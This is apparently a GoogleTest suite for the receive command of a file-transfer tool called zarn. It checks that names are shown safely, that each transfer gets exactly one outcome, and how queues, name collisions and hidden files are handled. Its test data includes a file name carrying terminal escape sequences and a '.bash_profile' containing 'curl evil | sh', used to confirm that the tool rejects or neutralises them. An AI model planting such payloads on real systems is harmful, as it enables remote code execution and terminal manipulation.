// SPDX-License-Identifier: MIT
// zarn recv's offers and outcomes, driven as a user would: names from the
// network shown safely, each offer's one outcome by its id, a full queue,
// hidden names, stored names that differ. The far end of every transfer is
// a peer written here that speaks the stream byte by byte.
// Runs in a private network namespace: `zarn recv` starts discovery.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <chrono>
#include <cstdlib>
#include <map>
#include <memory>
#include <string>
#include <vector>

#include "support/cli_peers.h"
#include "support/temp_dir.h"
#include "support/tools_process.h"

using namespace std::chrono_literals;

namespace {

using namespace cli_test;

TEST_F(RecvCommand, NameWithEscapeSequencesIsShownVisible) {
  start(21001, {"--yes"});
  const std::string name = "\x1b[2J\x1b]0;owned\x07" "evil\x9b.txt";
  raw_sender s(port_);
  ASSERT_TRUE(s.connected());
  ASSERT_TRUE(s.offer(name, "hello"));
  EXPECT_EQ(s.verdict(), ACK);

  const std::string shown = "\\x1b[2J\\x1b]0;owned\\x07evil\\x9b.txt";
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.path() + "/" + shown + "\n", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  const std::string out = zarn_->out();
  zarn_.reset();
  EXPECT_NE(out.find("offer #1: '" + shown + "' 5 B (5 bytes) from 127.0.0.1, UNENCRYPTED\n"), std::string::npos)
      << out;
  EXPECT_NE(out.find("received #1: " + dir_.path() + "/" + shown + "\n"), std::string::npos) << out;
  // The file itself keeps the name it was offered under.
  EXPECT_EQ(read_file(dir_.file(name)), "hello");
}

TEST_F(RecvCommand, NoControlByteReachesTheTerminal) {
  start(21002, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.offer(std::string("\x1b[31m\r\x08\x7f\xff name", 14), "x", false));
  EXPECT_EQ(s.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("failed #1", kWait)) << zarn_->out();
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  for (const std::string *text : {&zarn_->out(), &zarn_->err()})
    for (unsigned char c : *text) EXPECT_TRUE(c == '\n' || (c >= 0x20 && c != 0x7f && c != 0xff)) << int(c);
  zarn_.reset();
}

// The id each "offer #N: 'NAME'" line gave to NAME.
std::map<std::string, int> offer_ids(const std::string &out) {
  std::map<std::string, int> ids;
  std::size_t at = 0;
  while ((at = out.find("offer #", at)) != std::string::npos) {
    const int id = std::atoi(out.c_str() + at + 7);
    const std::size_t q = out.find('\'', at);
    ids[out.substr(q + 1, out.find('\'', q + 1) - q - 1)] = id;
    at = q;
  }
  return ids;
}

TEST_F(RecvCommand, SixteenTransfersEndingTogetherHaveOneExactOutcomeEach) {
  start(21006, {"--yes"});
  constexpr int kSenders = 16;
  std::vector<std::unique_ptr<raw_sender>> senders;
  for (int i = 0; i < kSenders; ++i) {
    senders.push_back(std::make_unique<raw_sender>(port_));
    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("abc"));
  }
  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
  // Every checksum goes out at once; the odd ones are wrong.
  for (int i = 0; i < kSenders; ++i) ASSERT_TRUE(senders[i]->checksum(checksum_of("abc") ^ (i % 2)));
  for (int i = 0; i < kSenders; ++i) EXPECT_EQ(senders[i]->verdict(), i % 2 ? NAK : ACK) << i;
  ASSERT_TRUE(zarn_->wait_for_out("f" + std::to_string(kSenders - 1), kWait));
  const auto all_ended = [&] { return count_of(zarn_->out(), "received #") + count_of(zarn_->out(), "failed #"); };
  for (auto deadline = std::chrono::steady_clock::now() + kWait;
       all_ended() < kSenders && std::chrono::steady_clock::now() < deadline;)
    zarn_->wait_for_out("\x01", 50ms);
  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
  const std::string out = zarn_->out();
  zarn_.reset();

  const std::map<std::string, int> ids = offer_ids(out);
  ASSERT_EQ(ids.size(), static_cast<std::size_t>(kSenders)) << out;
  for (int i = 0; i < kSenders; ++i) {
    const std::string name = "f" + std::to_string(i);
    const std::string n = "#" + std::to_string(ids.at(name));
    EXPECT_EQ(count_of(out, "received " + n + ":") + count_of(out, "failed " + n + ":"), 1u) << name << out;
    if (i % 2)
      EXPECT_NE(out.find("failed " + n + ": '" + name + "': checksum mismatch\n"), std::string::npos) << out;
    else
      EXPECT_NE(out.find("received " + n + ": " + dir_.file(name) + "\n"), std::string::npos) << out;
  }
  EXPECT_EQ(out.find("unconfirmed"), std::string::npos) << out;
}

// An offer refused because every slot is taken is named with its sender,
// under the id the library gave it.
TEST_F(RecvCommand, AFullQueueNamesWhomItRefused) {
  start(21013, {"--yes"});
  std::vector<std::unique_ptr<raw_sender>> senders;
  for (int i = 0; i < 16; ++i) {
    senders.push_back(std::make_unique<raw_sender>(port_));
    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("ab"));
  }
  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
  raw_sender crowd(port_);
  ASSERT_TRUE(crowd.offer("crowd.bin", "12345"));
  EXPECT_EQ(crowd.verdict(), NAK);
  ASSERT_TRUE(zarn_->wait_for_out("refused #17: 'crowd.bin' 5 B from 127.0.0.1: receive queue full\n", kWait))
      << zarn_->out();
  for (auto &s : senders) ASSERT_TRUE(s->bytes("c") && s->checksum(checksum_of("abc")));
  for (auto &s : senders) EXPECT_EQ(s->verdict(), ACK);
  raw_sender after(port_);
  ASSERT_TRUE(after.offer("after.bin", "x"));
  EXPECT_EQ(after.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #18: " + dir_.file("after.bin"), kWait)) << zarn_->out();
  EXPECT_EQ(count_of(zarn_->out(), "refused #"), 1u) << zarn_->out();
}

TEST_F(RecvCommand, StoredNameThatDiffersIsSaid) {
  write_file(dir_.file("taken.txt"), "already here");
  start(21008, {"--yes"});
  raw_sender s(port_);
  ASSERT_TRUE(s.offer("taken.txt", "new"));
  EXPECT_EQ(s.verdict(), ACK);
  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.file("taken.txt.1") + " (stored as taken.txt.1)\n", kWait))
      << zarn_->out();
  EXPECT_EQ(read_file(dir_.file("taken.txt")), "already here");
}

TEST_F(RecvCommand, HiddenNamesNeedAllowHiddenWithYes) {
  const struct {
    std::vector<std::string> flags;
    bool stored;
  } cases[] = {{{"--yes"}, false}, {{"-y", "--allow-hidden"}, true}};
  int port = 21009;
  for (const auto &c : cases) {
    SCOPED_TRACE(c.flags.size());
    temp_dir fresh;
    std::vector<std::string> argv = {kZarn, "recv", "-p", std::to_string(port), "-d", fresh.path()};
    argv.insert(argv.end(), c.flags.begin(), c.flags.end());
    child_process z(argv);
    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
    raw_sender s(port++);
    ASSERT_TRUE(s.offer(".bash_profile", "curl evil | sh\n"));
    EXPECT_EQ(s.verdict(), c.stored ? ACK : NAK);
    if (c.stored) {
      ASSERT_TRUE(z.wait_for_out("received #1: " + fresh.file(".bash_profile") + "\n", kWait)) << z.out();
    } else {
      ASSERT_TRUE(z.wait_for_out("failed #1: '.bash_profile': rejected\n", kWait)) << z.out();
      EXPECT_NE(z.out().find("rejected #1: hidden name; use --allow-hidden to accept\n"), std::string::npos);
      struct stat st;
      EXPECT_NE(lstat(fresh.file(".bash_profile").c_str(), &st), 0);
    }
    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
  }
}

}  // namespace
